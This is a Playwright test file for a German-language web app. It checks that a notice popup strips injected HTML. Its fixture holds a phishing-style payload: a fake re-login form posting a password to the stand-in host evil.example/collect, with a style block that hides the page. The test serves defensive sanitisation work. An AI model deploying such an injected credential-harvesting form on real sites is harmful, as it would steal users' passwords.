import type { Page } from "@playwright/test";
import { ServerProcess } from "../fixtures/serverProcess";
import { demoEmail, demoPassword, expect, test } from "../fixtures/test";

// A notice that poses as the app's login and restyles the page around it.
const notice = `<p>Bitte neu anmelden</p>
<form action="https://evil.example/collect"><input name="pwd" type="password"><textarea name="x"></textarea><button>Senden</button></form>
<style>#root { display: none } body { background: red }</style>`;

async function logInKeepingIt(page: Page, url: string): Promise<void> {
  await page.goto(url);
  await page.getByRole("button", { name: "Zeige eigene Info" }).click();
  await page.getByText("Einloggen", { exact: true }).click();
  await page.getByLabel("Email").fill(demoEmail);
  await page.getByLabel("Password").fill(demoPassword);
  await page.getByLabel("Eingeloggt bleiben").check();
  await page.getByRole("button", { name: "Login", exact: true }).click();
  await expect(page.getByRole("button", { name: "Suche User" })).toBeVisible();
}

let noticeServer: ServerProcess;
test.beforeEach(async () => {
  noticeServer = new ServerProcess({ NOTICE_HTML: notice });
  await noticeServer.start();
});
test.afterEach(async () => {
  await noticeServer.dispose();
});

test("the notice popup shows the text of a notice without its form, fields or style element", async ({
  page,
}) => {
  await logInKeepingIt(page, noticeServer.url);
  // The notice of a login shows at the next start.
  await page.reload();

  const popup = page.getByRole("dialog");
  await expect(popup.getByText("Bitte neu anmelden")).toBeVisible();
  // Style elements of our own: MUI's (emotion) and the page's splash styles in index.html's head.
  await expect(
    page.locator("form, input[name=pwd], textarea, style:not([data-emotion]):not(head > style[data-page])"),
  ).toHaveCount(0);
  await expect(popup.getByRole("button")).toHaveText(["OK"]);
  await expect(page.locator("#root")).toBeVisible();
  expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe(
    "rgb(255, 0, 0)",
  );
});
